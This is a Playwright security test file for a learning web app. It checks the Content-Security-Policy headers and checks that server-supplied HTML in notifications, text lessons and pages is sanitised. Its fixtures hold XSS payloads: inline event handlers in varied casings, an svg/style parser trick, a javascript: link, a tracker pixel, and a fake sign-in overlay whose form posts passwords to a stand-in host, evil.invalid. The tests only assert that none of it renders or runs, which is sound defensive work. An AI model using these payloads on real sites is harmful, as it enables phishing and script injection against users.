// The served app under its Content-Security-Policy, and server HTML that tries to draw over it.
import { createHash } from 'node:crypto';
import type { Locator, Page } from '@playwright/test';
import { test, expect } from '../support/fixtures.js';
import {
  createLearner,
  openDrawer,
  signIn,
  signInNewLearner,
  tapGroup,
  WATCHED,
} from '../support/flows.js';

/** Violations the page reported, gathered from the start of each document. */
async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (event) => {
      seen.push(`${event.violatedDirective} ${event.blockedURI}`);
    });
  });
  return () =>
    page.evaluate(() => (window as unknown as { __violations?: string[] }).__violations ?? []);
}

function directives(header: string | undefined): Map<string, string[]> {
  const map = new Map<string, string[]>();
  for (const part of (header ?? '').split(';')) {
    const [name, ...values] = part.trim().split(/\s+/);
    if (name) map.set(name, values);
  }
  return map;
}

// Server HTML of a notification that would draw a fake sign-in over the app, load a tracker and
// run script, if it were rendered as it came.
const HOSTILE_BODY = [
  '<p>Your session has ended.</p>',
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="dialog">',
  '<form action="https://evil.invalid/steal" method="post">',
  '<input name="password" type="password" placeholder="Password">',
  '<button type="submit">Sign in again</button></form></div>',
  '<style>body{visibility:hidden}</style>',
  '<img src="https://tracker.invalid/pixel.gif" alt="">',
  '<img src="/media/images/notification.svg" alt="ours">',
  '<script>window.__pwned = true</script>',
  '<a href="javascript:window.__pwned=true">more</a>',
  '<iframe src="https://evil.invalid/"></iframe>',
].join('');

// Server HTML that tries every way of writing an inline handler, and styles the page's policy
// would have to weigh: none of it may reach a parser, so the page reports nothing.
const HANDLERS_HTML = [
  '<p>Allowed words stay.</p>',
  '<img src="/media/images/notification.svg" alt="ours" onload="window.__pwned = true" onerror="window.__pwned = true">',
  '<IMG SRC="x" OnError="window.__pwned = true" alt="">',
  '<img src=x onerror=window.__pwned=true alt="">',
  '<b onclick="window.__pwned = true">Bold words.</b>',
  '<a href="#top" onfocus="window.__pwned = true" autofocus>Focus me</a>',
  '<div oNmOuSeOvEr=window.__pwned=true>Hover me</div>',
  '<noscript><style>p{color:red}</style></noscript>',
  '<svg><style><img src=x onerror="window.__pwned = true"></style></svg>',
].join('');

/** Answers of the real server with one field holding the hostile HTML, as a server that stored it. */
async function serveHostile(page: Page, path: string, field: string): Promise<void> {
  await page.route(`**/api/v1/admin/${path}`, async (route) => {
    const headers = { ...route.request().headers() };
    delete headers['if-none-match'];
    const answer = await route.fetch({ headers });
    const json = (await answer.json()) as Record<string, unknown>;
    const data = json.data as Record<string, unknown> | undefined;
    if (data && field in data) data[field] = HANDLERS_HTML;
    else json[field] = HANDLERS_HTML;
    await route.fulfill({ status: answer.status(), json });
  });
}

test.describe('security', () => {
  test('the page carries the policy, and signing in and reading a notification break none of it', async ({
    page,
    openApp,
    server,
  }) => {
    const violations = await watchViolations(page);
    const answer = await page.request.get(server.url);
    const csp = directives(answer.headers()['content-security-policy']);
    // Our files, and the page's two inline scripts (the theme's, before the first paint, and the
    // splash's) by the hashes of their exact texts: no other inline script may run.
    const text = await answer.text();
    const hashes = (pattern: RegExp) =>
      [...text.matchAll(pattern)].map(
        ([, body]) =>
          `'sha256-${createHash('sha256')
            .update(body ?? '', 'utf8')
            .digest('base64')}'`,
      );
    const inline = hashes(/<script>([^<]*)<\/script>/g);
    expect(inline).toHaveLength(2);
    expect(csp.get('script-src')).toEqual(["'self'", ...inline]);
    // Likewise its one <style> (the first frame's rules): no other <style> element applies.
    const styles = hashes(/<style>([^<]*)<\/style>/g);
    expect(styles).toHaveLength(1);
    expect(csp.get('style-src')).toEqual(["'self'", ...styles]);
    expect(csp.get('style-src-elem')).toEqual(["'self'", ...styles]);
    expect(csp.get('frame-ancestors')).toEqual(["'none'"]);
    expect(answer.headers()['permissions-policy']).toContain('camera=(self)');
    expect(answer.headers()['cross-origin-opener-policy']).toBe('same-origin');

    const learner = await createLearner(server);
    await server.control('notifications', {
      email: learner.email,
      title: 'Welcome',
      body: '<p>Read the <strong>first</strong> lesson.</p>',
      image: '/media/images/notification.svg',
    });
    await openApp('/');
    await signIn(page, learner, 'home');
    await openDrawer(page);
    await page.getByTestId('drawer-notification').click();
    await page.getByTestId('notification-item').first().getByRole('button').first().click();
    await expect(page.getByTestId('notification-body')).toContainText('first');
    await expect(page.getByTestId('notification-dialog').locator('img')).toHaveCount(1);
    expect(await violations()).toEqual([]);
  });

  test('inline handlers in a text lesson, a notification and a page: no report, nothing runs, the rest shown', async ({
    page,
    openApp,
    server,
    pageErrors,
  }) => {
    const violations = await watchViolations(page);
    await serveHostile(page, 'lesson/getTextLesson/*', 'content');
    await serveHostile(page, 'settings', 'about_us');
    await signInNewLearner(page, openApp, server, {
      entries: WATCHED,
      until: 'home',
      beforeOpen: async (learner) => {
        await server.control('notifications', {
          email: learner.email,
          title: 'Handlers',
          body: HANDLERS_HTML,
        });
      },
    });
    const shown = async (root: Locator, where: string) => {
      await expect(root).toContainText('Allowed words stay.');
      await expect(root).toContainText('Bold words.');
      await expect(root.locator('a')).toHaveText('Focus me');
      const ours = root.locator('img[alt="ours"]');
      await expect(ours).toHaveCount(1);
      await expect
        .poll(() => ours.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0))
        .toBe(true);
      await root.locator('b').click();
      await root.locator('a').focus();
      await root.getByText('Hover me').hover();
      expect(await violations(), where).toEqual([]);
      expect(pageErrors, where).toEqual([]);
      expect(
        await page.evaluate(() => (window as unknown as { __pwned?: boolean }).__pwned),
        where,
      ).toBeUndefined();
    };

    await tapGroup(page, 22);
    await shown(page.locator('[data-section-id="2"]').getByTestId('text-content'), 'text lesson');

    await openDrawer(page);
    await page.getByTestId('drawer-notification').click();
    await page.getByTestId('notification-item').first().getByRole('button').first().click();
    await shown(page.getByTestId('notification-body'), 'notification');
    await page.keyboard.press('Escape');
    await expect(page.getByTestId('notification-dialog')).toHaveCount(0);

    await openDrawer(page);
    await page.getByTestId('drawer-link-drawer_about_us').click();
    await shown(page.getByTestId('html-content'), 'page');
  });

  test('a hostile notification draws no form, overlay or outside picture and runs nothing', async ({
    page,
    openApp,
    server,
  }) => {
    const outside: string[] = [];
    page.on('request', (request) => {
      if (request.url().includes('.invalid')) outside.push(request.url());
    });
    const learner = await createLearner(server);
    await server.control('notifications', {
      email: learner.email,
      title: 'Session',
      body: HOSTILE_BODY,
      image: 'https://tracker.invalid/banner.png',
    });
    await openApp('/');
    await signIn(page, learner, 'home');
    await openDrawer(page);
    await page.getByTestId('drawer-notification').click();
    await page.getByTestId('notification-item').first().getByRole('button').first().click();
    const dialog = page.getByTestId('notification-dialog');
    const body = dialog.getByTestId('notification-body');
    await expect(body).toContainText('Your session has ended.');

    await expect(
      page.locator('form, input[type="password"], iframe, style:not(head style)'),
    ).toHaveCount(0);
    await expect(body.locator('[style], [class], script')).toHaveCount(0);
    // Only our own picture is left, in the body; the banner from outside is not drawn.
    await expect(dialog.locator('img')).toHaveCount(1);
    await expect(body.locator('img')).toHaveAttribute('src', '/media/images/notification.svg');
    // Nothing covers the screen: the element at the centre of the page is the dialog's.
    const size = page.viewportSize() ?? { width: 390, height: 844 };
    const onTop = await page.evaluate(
      ([x, y]) =>
        document
          .elementFromPoint(x ?? 0, y ?? 0)
          ?.closest('[data-testid]')
          ?.getAttribute('data-testid'),
      [size.width / 2, size.height / 2],
    );
    expect(['notification-dialog', 'notification-body']).toContain(onTop);
    expect(
      await page.evaluate(() => (window as unknown as { __pwned?: boolean }).__pwned),
    ).toBeUndefined();
    await body.getByText('more').click();
    expect(
      await page.evaluate(() => (window as unknown as { __pwned?: boolean }).__pwned),
    ).toBeUndefined();
    expect(outside).toEqual([]);
  });
});
